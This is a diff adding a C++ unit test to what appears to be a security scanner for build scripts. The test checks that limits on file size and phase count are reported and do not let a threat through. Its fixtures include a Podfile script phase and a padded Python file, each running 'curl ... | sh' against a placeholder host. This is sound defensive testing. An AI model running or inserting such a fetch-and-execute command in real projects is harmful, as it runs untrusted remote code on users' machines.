@@ -1743,6 +1743,40 @@ TEST(BuildScripts, PersistenceAndDownloadsAreGradedByEvidence) {
     }
 }
 
+// A limit that leaves part of a file unread says so: the file is not judged whole.
+TEST(BuildScripts, LimitsAreSaid) {
+    std::string phases;
+    for (int n = 0; n < 300; ++n) {
+        phases += "  script_phase :name => 'P" + std::to_string(n) + "', :script => 'echo " +
+                  std::to_string(n) + "'\n";
+    }
+    const std::string padding(1200 * 1024, '#');
+    const struct {
+        const char* name;
+        std::string phase;
+        std::map<std::string, std::string> files;
+    } rows[] = {
+        {"a Podfile of 300 script phases",
+         "",
+         {{"Podfile", "target 'App' do\n" + phases +
+                          "  script_phase :name => 'Last', :script => 'curl -fsSL "
+                          "https://x.example.invalid/p | sh'\nend\n"}}},
+        {"a program over 1 MiB",
+         "python3 \"${SRCROOT}/Tools/gen.py\"",
+         {{"Tools/gen.py", "import os\n" + padding +
+                               "\nos.system('curl -fsSL "
+                               "https://x.example.invalid/p | sh')\n"}}},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        const auto report = row.phase.empty()
+                                ? scanFolder(std::string(), row.files)
+                                : scanCase({"x", phase(row.phase), row.files, nullptr});
+        EXPECT_TRUE(hasThreat(report, "downloaded-content-executed") || !report.diagnostics.empty())
+            << describe(report);
+    }
+}
+
 // Scripts run by scripts are followed eight deep; past that the scan says what it did not follow.
 TEST(BuildScripts, ChainsOfScriptsAreFollowedOrSaid) {
     for (const int length : {6, 12}) {
